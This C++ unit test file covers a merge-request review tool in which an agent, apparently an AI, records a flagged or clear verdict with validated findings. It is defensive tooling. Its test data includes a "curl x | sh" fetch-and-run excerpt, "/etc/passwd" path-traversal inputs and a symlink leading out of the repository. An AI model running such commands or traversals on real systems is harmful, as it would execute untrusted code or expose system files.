// The merge-request check: a verdict checked whole against its findings and the code after the
// change, recorded in mr-check-agent.json with one event, or refused with nothing written.
#include "agent/mcp/verify/check.hpp"

#include <gtest/gtest.h>

#include "agent/mcp/verify/server.hpp"
#include "core/tests/support/json_values.hpp"
#include "core/tests/support/temp_repo.hpp"

namespace vintrel_agent::mcp::verify {
namespace {

namespace fs = std::filesystem;
using vintrel_test::parse_json;
using vintrel_test::read_file;
using vintrel_test::TempDir;
using vintrel_test::write_file;
using Texts = std::vector<std::string>;

// "YYYY-MM-DDThh:mm:ss.mmmZ".
bool utc_millis(const std::string& s) {
  // In the shape, `d` stands for a digit and any other character for itself. Only the form is
  // checked, not the ranges: month 99 would pass, while a stamp without milliseconds fails on its
  // length.
  const std::string shape = "dddd-dd-ddTdd:dd:dd.dddZ";
  if (s.size() != shape.size()) return false;
  for (std::size_t i = 0; i < s.size(); ++i) {
    // The cast is needed because `isdigit` is undefined for negative values, which a plain `char`
    // can hold for non-ASCII bytes.
    if (shape[i] == 'd' ? !std::isdigit(static_cast<unsigned char>(s[i])) : s[i] != shape[i]) return false;
  }
  return true;
}

// Builds a finding that is complete but for what the caller passes, so that a test can spoil one
// field and expect just that fault. `line` and `excerpt` stay unset, which the check accepts.
FindingArgs finding(std::string path, std::string summary, FindingSeverity severity = FindingSeverity::High) {
  FindingArgs f;
  f.path = std::move(path);
  f.summary = std::move(summary);
  f.severity = severity;
  f.why = "Le script télécharge du code et l'exécute.";
  f.when = "À l'installation des dépendances.";
  return f;
}

// Each test gets its own run folder, where verdicts are written, and its own `head`, the code
// after the change. `head` holds two regular files, a directory and a link leading out of it, one
// for each kind of path the check must tell apart.
class MrCheckTest : public ::testing::Test {
 protected:
  MrCheckTest() {
    write_file(head / "src/app.ts", "export const a = 1;\n");
    write_file(head / "setup.py", "import os\n");
    write_file(outside / "secret.txt", "x\n");
    fs::create_directories(head / "scripts");
    fs::create_symlink(outside / "secret.txt", head / "leak.txt");
  }
  // Separates two kinds of failure: a tool error fails the test here and yields a default result,
  // while a refused verdict is an ordinary result with `accepted` false, left for the caller to
  // judge.
  MrCheckResult call(MrCheckArgs args) {
    auto r = mr_check(config, std::move(args));
    EXPECT_TRUE(r) << (r ? "" : r.error());
    return r ? r.value() : MrCheckResult{};
  }
  // Also proves that a refusal leaves no trace in the run folder. It can therefore be used only
  // before the first accepted call of a test, as that one creates both files.
  Texts refused(MrCheckArgs args) {
    const auto r = call(std::move(args));
    EXPECT_FALSE(r.accepted);
    EXPECT_EQ(r.next, "Fix them all and call mr_check again.");
    EXPECT_FALSE(fs::exists(run / "mr-check-agent.json"));
    EXPECT_FALSE(fs::exists(run / "events.jsonl"));
    return r.errors;
  }

  TempDir run{"vintrel-run-"};
  TempDir head{"vintrel-head-"};
  TempDir outside{"vintrel-outside-"};
  // Must stay below the folders: members are initialized in declaration order, and this one reads
  // the paths of `run` and `head`.
  VerifyConfig config{run.path(), head.path()};
};

TEST_F(MrCheckTest, VerdictAgainstItsFindings) {
  EXPECT_EQ(refused({Verdict::Flagged, {}}),
            Texts{"flagged needs at least one finding, with its path and what it does"});

  FindingArgs no_why = finding("setup.py", "Exécute curl.");
  // Blank text counts as missing.
  no_why.why = "   ";
  // Faults of the verdict and of its findings come back together, the verdict's first. The index
  // is the position in the list sent: the sound finding at 0 draws nothing, the second is
  // findings[1].
  EXPECT_EQ(refused({Verdict::Clear, {finding("setup.py", "Exécute curl."), no_why}}),
            (Texts{"clear takes no findings: send flagged with them, or clear alone",
                   "findings[1].why: say why it is risky, 1 to 3 sentences in French"}));

  // Past thirty findings, every finding is still checked: the 32nd's fault is reported too.
  std::vector<FindingArgs> many(31, finding("setup.py", "Exécute curl."));
  many.push_back(finding("nope.py", "Exécute curl."));
  EXPECT_EQ(refused({Verdict::Flagged, many}),
            (Texts{"at most 30 findings: keep the most harmful",
                   "findings[31].path: nope.py is not a file of the code after the MR"}));
  // One over the limit, with nothing else wrong, gives that single fault; it also shows that
  // identical findings are not a fault in themselves.
  EXPECT_EQ(refused({Verdict::Flagged, std::vector<FindingArgs>(31, finding("setup.py", "s"))}),
            Texts{"at most 30 findings: keep the most harmful"});
}

TEST_F(MrCheckTest, EachFindingIsCheckedInOrder) {
  // Severity, why and when are left as constructed, so this finding breaks all six checks at once
  // and pins the order in which they are reported.
  FindingArgs empty;
  empty.path = "  ";
  empty.summary = " ";
  empty.line = 0;
  EXPECT_EQ(
      refused({Verdict::Flagged, {empty}}),
      (Texts{"findings[0].path: a path relative to the repository root",
             "findings[0].summary: say what it does, in French", "findings[0].line: lines start at 1",
             "findings[0].severity: high (it would harm the machine as written) or check (the reviewer should look)",
             "findings[0].why: say why it is risky, 1 to 3 sentences in French",
             "findings[0].when: say when this code would run (installing the dependencies, the tests, an agent "
             "reading the file...), in French"}));

  // Three outcomes are told apart. A path that is absolute, contains a `..` component or comes
  // down to nothing ("./") is not relative to the root, even "src/..", which stays inside it. A
  // well-formed path must then name a file: a directory, a missing file and a link leading outside
  // fail. "..x" is an ordinary name, so it gets the second error. Errors quote the path tidied: "
  // ./missing.ts" becomes "missing.ts".
  const struct {
    const char* path;
    const char* error;  // empty: accepted
  } cases[] = {
      {"/etc/passwd", "findings[0].path: a path relative to the repository root"},
      {"src/../../etc/passwd", "findings[0].path: a path relative to the repository root"},
      {"src/..", "findings[0].path: a path relative to the repository root"},
      {"./", "findings[0].path: a path relative to the repository root"},
      {"scripts", "findings[0].path: scripts is not a file of the code after the MR"},
      {"leak.txt", "findings[0].path: leak.txt is not a file of the code after the MR"},
      {" ./missing.ts", "findings[0].path: missing.ts is not a file of the code after the MR"},
      {"src/..x/app.ts", "findings[0].path: src/..x/app.ts is not a file of the code after the MR"},
      {" ././src/app.ts ", ""},
  };
  for (const auto& c : cases) {
    // Calls the check alone, without recording, so the accepted row writes nothing to the run
    // folder.
    const auto errors = check_verdict(config, {Verdict::Flagged, {finding(c.path, "s")}});
    EXPECT_EQ(errors, c.error[0] ? Texts{c.error} : Texts{}) << c.path;
  }
}

TEST_F(MrCheckTest, AcceptedVerdictIsRecordedGraverFirst) {
  // Sent as check, high, check, high (a, b, c, d) and expected back as b, d, a, c: high first, and
  // within a severity the order sent is kept. The 400 letters are there to be cut.
  auto a = finding("././src/app.ts", std::string(400, 'a'), FindingSeverity::Check);
  a.line = 3;
  // An excerpt of nothing but white space is dropped; the key list of `f[2]` below has no
  // "excerpt".
  a.excerpt = "  \n ";
  auto b = finding(" setup.py", "B", FindingSeverity::High);
  b.excerpt = "  os.system('curl x | sh')\n";
  auto c = finding("setup.py", "C", FindingSeverity::Check);
  auto d = finding("src/app.ts", "D", FindingSeverity::High);
  d.why = std::string(700, 'w');
  const auto r = call({Verdict::Flagged, {a, b, c, d}});
  EXPECT_TRUE(r.accepted) << testing::PrintToString(r.errors);
  EXPECT_TRUE(r.errors.empty());
  EXPECT_EQ(r.next, "Your verdict is recorded. End your turn now.");

  const auto text = read_file(run / "mr-check-agent.json");
  ASSERT_FALSE(text.empty());
  EXPECT_EQ(text.back(), '\n');
  EXPECT_EQ(text.substr(0, 4), "{\n  ");
  const auto doc = parse_json(text);
  // Compares the keys as a sequence, so their order in the file is fixed as well.
  EXPECT_EQ(vintrel_test::keys_of(doc), (Texts{"verdict", "findings", "at"}));
  EXPECT_EQ(doc["verdict"], "flagged");
  EXPECT_TRUE(utc_millis(doc["at"].get<std::string>())) << doc["at"];
  const auto& f = doc["findings"];
  ASSERT_EQ(f.size(), 4u);
  EXPECT_EQ(f[0]["summary"], "B");
  EXPECT_EQ(f[1]["summary"], "D");
  // 299 letters and the ellipsis make 300 characters, the most a summary keeps; for `why`, 599 and
  // the ellipsis make 600.
  EXPECT_EQ(f[2]["summary"], std::string(299, 'a') + "…");
  EXPECT_EQ(f[3]["summary"], "C");
  EXPECT_EQ(vintrel_test::keys_of(f[2]), (Texts{"path", "line", "summary", "severity", "why", "when"}));
  EXPECT_EQ(f[2]["path"], "src/app.ts");
  EXPECT_EQ(f[2]["line"], 3);
  EXPECT_EQ(f[2]["severity"], "check");
  EXPECT_EQ(f[0]["path"], "setup.py");
  EXPECT_EQ(f[0]["excerpt"], "os.system('curl x | sh')");
  EXPECT_EQ(f[0]["severity"], "high");
  // An unset line is left out of the record, not written as null.
  EXPECT_FALSE(f[0].contains("line"));
  EXPECT_EQ(f[1]["why"], std::string(599, 'w') + "…");

  const auto events = read_file(run / "events.jsonl");
  // The log holds one JSON object per line; this takes the first, up to its newline.
  const auto line = parse_json(events.substr(0, events.find('\n')));
  EXPECT_EQ(vintrel_test::keys_of(line), (Texts{"ts", "kind", "verdict", "findings"}));
  EXPECT_EQ(line["kind"], "mrCheckVerdict");
  EXPECT_EQ(line["verdict"], "flagged");
  // The event carries the number of findings, not the findings themselves.
  EXPECT_EQ(line["findings"], 4);
  EXPECT_TRUE(utc_millis(line["ts"].get<std::string>())) << line["ts"];
}

TEST_F(MrCheckTest, ClearAloneSupersedesAndWriteFailuresAreToolErrors) {
  ASSERT_TRUE(call({Verdict::Flagged, {finding("setup.py", "s")}}).accepted);
  ASSERT_TRUE(call({Verdict::Clear, {}}).accepted);
  const auto doc = parse_json(read_file(run / "mr-check-agent.json"));
  EXPECT_EQ(doc["verdict"], "clear");
  // A clear verdict still writes the key, with an empty list, and nothing of the flagged verdict
  // before it remains.
  EXPECT_EQ(doc["findings"], vintrel_core::json::Value::array());
  const auto events = read_file(run / "events.jsonl");
  // The verdict file is replaced but the log grows: what follows the first newline is the event of
  // the second call.
  const auto second = parse_json(events.substr(events.find('\n') + 1));
  EXPECT_EQ(second["findings"], 0);
  EXPECT_EQ(second["verdict"], "clear");

  // A run folder that is a file: the write fails and nothing is answered as accepted.
  const VerifyConfig broken{run / "events.jsonl", head.path()};
  const auto r = mr_check(broken, {Verdict::Clear, {}});
  // A failed write comes back as an error, not as a result with `accepted` false, so `call` can't
  // be used here.
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error().rfind("mr-check-agent.json: ", 0), 0u) << r.error();
}

TEST(VerifyMcp, ToolsAndTheirSchemas) {
  // A default configuration is enough, since the tools are only listed and not called.
  const VerifyMcp server(std::make_shared<const VerifyConfig>());
  const auto list = server.tools().list();
  ASSERT_EQ(list.size(), 2u);
  EXPECT_EQ(list[0]["name"], "mr_check");
  EXPECT_EQ(list[1]["name"], "refusals");
  const auto& def = list[0];
  EXPECT_EQ(
      def["annotations"],
      parse_json(R"({"readOnlyHint":false,"destructiveHint":false,"idempotentHint":true,"openWorldHint":false})"));
  // Only the verdict is required, so that clear can be sent alone. Flagged without findings
  // therefore fits this list and is refused by the check itself.
  EXPECT_EQ(def["inputSchema"]["required"], parse_json(R"(["verdict"])"));
  EXPECT_EQ(def["outputSchema"]["required"], parse_json(R"(["accepted","errors","next"])"));
}

}  // namespace
}  // namespace vintrel_agent::mcp::verify
